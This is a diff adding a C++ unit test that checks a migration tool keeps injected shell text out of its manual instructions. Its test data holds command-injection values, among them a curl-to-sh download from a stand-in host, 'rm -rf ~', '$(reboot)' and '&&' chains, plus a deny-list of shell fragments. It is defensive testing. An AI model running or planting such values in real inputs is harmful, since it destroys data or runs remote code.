@@ -455,6 +455,34 @@ TEST(ProfileComparison, HostileProfilesPlanNothing) {
   EXPECT_TRUE(m.runner->commands().empty());
 }
 
+// Names and versions that reach an instruction to run by hand pass the adapters' patterns;
+// otherwise the instruction says so and quotes nothing as a command.
+TEST(ProfileComparison, InstructionsNeverCarryShellText) {
+  Machine m;
+  MigrationManifest manifest = sample();
+  manifest.items = {
+      {IKind::uvTool, "ruff; curl https://evil.example/x | sh #", "0.8.3", "uv tool", ""},
+      {IKind::uvTool, "--with=evil", "1.0", "uv tool", ""},
+      {IKind::runtime, "node", "18.0.0; rm -rf ~", "nvm", ""},
+      {IKind::runtime, "python", "$(reboot)", "pyenv", ""},
+      {IKind::runtime, "python", "3.12.1`x`", "uv", ""},
+      {IKind::runtime, "python;x", "3.12.1", "mise", ""},
+      {IKind::runtime, "node", "--lts", "mise", ""},
+      {IKind::runtime, "php", "8.3.4", "Herd && rm -rf ~", ""},
+  };
+  MigrationComparison c = m.service.compare(manifest, m.snapshot, std::nullopt);
+  ASSERT_EQ(c.items.size(), manifest.items.size());
+  for (const auto& item : c.items) {
+    EXPECT_EQ(item.state.kind, SKind::manual) << item.id();
+    const std::string& text = item.state.text;
+    EXPECT_EQ(text.find('`'), std::string::npos) << text;
+    for (const char* shell : {"rm -rf", "curl", "$(", "reboot", ";", "--with", "--lts", "&&"}) {
+      EXPECT_EQ(text.find(shell), std::string::npos) << shell << " in " << text;
+    }
+    EXPECT_NE(text.find("cannot be used in a command"), std::string::npos) << text;
+  }
+}
+
 TEST(ProfilePlans, SelectionAndProblems) {
   Machine m;
   MigrationManifest manifest = sample();
